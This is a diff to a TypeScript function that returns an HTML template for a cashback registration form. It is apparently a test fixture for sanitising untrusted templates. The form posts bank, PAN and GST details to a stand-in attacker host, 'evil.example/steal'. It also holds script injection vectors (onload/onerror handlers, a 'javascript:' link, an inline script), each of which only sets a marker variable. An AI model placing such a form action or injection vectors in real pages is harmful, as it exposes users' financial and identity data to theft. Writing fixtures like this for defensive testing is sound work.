@@ -47,21 +47,23 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
   return {
     CompanyId: companyId, CompanyName: 'Corvel Labs', TemplateMobile: '',
     TemplateHTML: `<form action="https://evil.example/steal"><div class="reg">
+      <img class="reg-logo" src="/images/partners/partner-3.svg" onload="window.kvTemplateRan = true" onerror="window.kvTemplateRan = true" alt="Corvel Labs">
+      <h4 class="reg-title">Corvel Labs cashback programme</h4>
+      <p class="reg-intro">Register once with your shop's details. The cashback you earn on Corvel Labs products is paid to the bank account you give here.</p>
       <span id="lblConsentText" hidden>I agree to the cashback terms$$ok$$I allow Corvel Labs to contact me</span>
       <span id="lblRegistrationCompanyId" hidden>${companyId}</span><span id="lblRegistrationRetailerId" hidden>1</span><span id="lblPaymentMode" hidden>UPI</span>
-      <label for="txtEmail">E-mail</label><input id="txtEmail" class="inputRequired tagList" tagName="emailid" type="text">
-      <label for="txtMobile">Mobile</label><input id="txtMobile" class="inputRequired tagList" tagName="mobilenumber" type="text">
-      <label for="txtAcc">Account</label><input id="txtAcc" class="inputRequired tagList" tagName="bankaccountnumber" type="text">
-      <label for="txtIfsc">IFSC</label><input id="txtIfsc" class="inputRequired tagList" tagName="ifsccode" type="text">
-      <input type="radio" name="idProof" class="selectPAN" value="PAN"> PAN <input type="radio" name="idProof" class="selectGST" value="GST"> GST
-      <div id="divPanNumber"><input id="txtPAN" class="inputRequired tagList" tagName="panno" type="text"></div>
-      <div id="divPanCopy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" alt=""><span id="RemovePanImag">x</span></div>
-      <div id="divGSTNo" hidden><input id="txtGST" class="inputRequired tagList" tagName="gstno" type="text"></div>
-      <div id="divGSTCopy" hidden><table><tr><td><label class="lblTemplate">GST copy</label><input id="GSTCopy" type="button" value="Choose"></td></tr></table><img id="GSTImg" alt=""><span id="RemoveGSTImag">x</span></div>
-      <div id="dlLicense_div"><table><tr id="trDL1"><td><input id="fileToUpload" type="button" value="DL copy"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">x</span></div>
+      <div class="reg-field"><label for="txtEmail">E-mail</label><input id="txtEmail" class="inputRequired tagList" tagName="emailid" type="text"></div>
+      <div class="reg-field"><label for="txtMobile">Mobile</label><input id="txtMobile" class="inputRequired tagList" tagName="mobilenumber" type="text"></div>
+      <div class="reg-field"><label for="txtAcc">Account</label><input id="txtAcc" class="inputRequired tagList" tagName="bankaccountnumber" type="text"></div>
+      <div class="reg-field"><label for="txtIfsc">IFSC</label><input id="txtIfsc" class="inputRequired tagList" tagName="ifsccode" type="text"></div>
+      <div class="reg-field reg-choice"><span class="reg-label">ID proof</span><label><input type="radio" name="idProof" class="selectPAN" value="PAN"> PAN</label> <label><input type="radio" name="idProof" class="selectGST" value="GST"> GST</label></div>
+      <div id="divPanNumber" class="reg-field"><label for="txtPAN">PAN number</label><input id="txtPAN" class="inputRequired tagList" tagName="panno" type="text"></div>
+      <div id="divPanCopy" class="reg-copy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" alt=""><span id="RemovePanImag">Remove</span></div>
+      <div id="divGSTNo" class="reg-field" hidden><label for="txtGST">GST number</label><input id="txtGST" class="inputRequired tagList" tagName="gstno" type="text"></div>
+      <div id="divGSTCopy" class="reg-copy" hidden><table><tr><td><label class="lblTemplate">GST copy</label><input id="GSTCopy" type="button" value="Choose"></td></tr></table><img id="GSTImg" alt=""><span id="RemoveGSTImag">Remove</span></div>
+      <div id="dlLicense_div" class="reg-copy"><table><tr id="trDL1"><td><span class="reg-label">Drug licence copy</span><input id="fileToUpload" type="button" value="Choose"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">Remove</span></div>
       <div id="divContext"></div>
       <a href="javascript:window.kvTemplateRan=true" data-action="logout">Terms</a>
-      <img src="x" onerror="window.kvTemplateRan = true" alt="">
       <script>window.kvTemplateRan = true</script>
       <button type="button" id="btnSubmit_page_cashback_offers" onclick="window.kvTemplateRan = true">Register</button>
     </div></form>`,
